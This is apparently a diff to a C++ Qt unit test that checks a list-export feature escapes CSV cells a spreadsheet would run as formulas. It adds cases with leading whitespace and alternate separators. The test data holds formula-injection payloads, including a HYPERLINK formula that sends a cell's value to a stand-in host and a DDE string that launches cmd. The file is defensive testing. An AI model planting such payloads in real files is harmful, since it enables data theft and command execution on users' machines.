@@ -84,8 +84,10 @@ protected:
 
 // A CSV reader written from RFC 4180's grammar, apart from the writer:
 // fields split by commas, records by CR LF, a quoted field may hold commas,
-// line breaks and doubled quotes.
-std::vector<QStringList> read_csv(const QString& text) {
+// line breaks and doubled quotes. With more `separators` it splits as a
+// spreadsheet's import does (LibreOffice's splits on comma, semicolon and
+// tab by default).
+std::vector<QStringList> read_csv(const QString& text, const QString& separators = QStringLiteral(",")) {
     std::vector<QStringList> records;
     QStringList record;
     QString field;
@@ -104,7 +106,7 @@ std::vector<QStringList> read_csv(const QString& text) {
             }
         } else if (c == '"' && field.isEmpty()) {
             quoted = true;
-        } else if (c == ',') {
+        } else if (separators.contains(c)) {
             record << field;
             field.clear();
         } else if (c == '\r' && next == '\n') {
@@ -271,30 +273,60 @@ TEST_F(ListMenuTest, ExportWritesEveryRowAsCsvThatReadsBackWithTheChineseIntact)
     EXPECT_EQ(QDir(folder.path()).entryList(QDir::Files), QStringList{to_qstring(u8"试用列表.csv")});
 }
 
+// What a spreadsheet's "Trim spaces" may take from the front of a cell.
+QString trimmed_in_front(QString field) {
+    while (!field.isEmpty() && field.front().isSpace()) field.remove(0, 1);
+    return field;
+}
+
 TEST_F(ListMenuTest, CellsThatASpreadsheetWouldRunAsFormulasAreExportedAsText) {
     QTemporaryDir folder;
     const QString path = folder.filePath(QStringLiteral("list.csv"));
     window().export_dialogs = {.choose_path = [&](QWidget*) { return path; },
                                .show_failure = [](QWidget*, const QString&) {}};
     const struct {
-        const char* cell;
-        const char* exported;
+        const char* cell;      // UTF-8
+        const char* exported;  // UTF-8
     } cases[] = {
         {"=HYPERLINK(\"http://x.example/?\"&A1,\"go\")", "'=HYPERLINK(\"http://x.example/?\"&A1,\"go\")"},
         {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
         {"-2+3", "'-2+3"},
         {"@SUM(A1:A2)", "'@SUM(A1:A2)"},
         {"\t=1", "'\t=1"},
+        {"\tplain", "'\tplain"},
+        // Formulas behind what a spreadsheet trims.
+        {" =1+1", "' =1+1"},
+        {"\u3000=1+1", "'\u3000=1+1"},
+        {" \t\u3000+1", "' \t\u3000+1"},
+        {"\r\n-1", "'\r\n-1"},
+        {"\n@SUM(1)", "'\n@SUM(1)"},
+        // Separators a spreadsheet splits on besides the comma: the
+        // formula behind them stays inside the cell.
+        {"保温杯;=1+1", "保温杯;=1+1"},
+        {"保温杯\t=1+1", "保温杯\t=1+1"},
+        {"保温杯; +1;\t-1", "保温杯; +1;\t-1"},
         {"a=1", "a=1"},
+        {"  ", "  "},
         {"100", "100"},
     };
-    for (const auto& c : cases) add_row({ascii("1"), ascii(c.cell)});
+    for (const auto& c : cases) add_row({ascii("1"), utf8_to_gbk(c.cell)});
     choose(right_click_row(0), u8"导出列表…");
-    const std::vector<QStringList> records = read_csv(QString::fromUtf8(file_bytes(path).mid(3)));
+    const QString text = QString::fromUtf8(file_bytes(path).mid(3));
+    const std::vector<QStringList> records = read_csv(text);
     ASSERT_EQ(records.size(), 1u + std::size(cases));
     for (std::size_t i = 0; i < std::size(cases); ++i) {
         SCOPED_TRACE(cases[i].cell);
-        EXPECT_EQ(records[i + 1][2], QString::fromLatin1(cases[i].exported));
+        EXPECT_EQ(records[i + 1][2], QString::fromUtf8(cases[i].exported));
+    }
+    // Read as a spreadsheet splits it, every field comes back whole, and
+    // none starts a formula once trimmed.
+    EXPECT_EQ(read_csv(text, QStringLiteral(",;\t")), records);
+    for (const QStringList& record : records) {
+        for (const QString& field : record) {
+            SCOPED_TRACE(field.toStdString());
+            const QString trimmed = trimmed_in_front(field);
+            EXPECT_FALSE(!trimmed.isEmpty() && QStringLiteral("=+-@").contains(trimmed.front()));
+        }
     }
 }
 
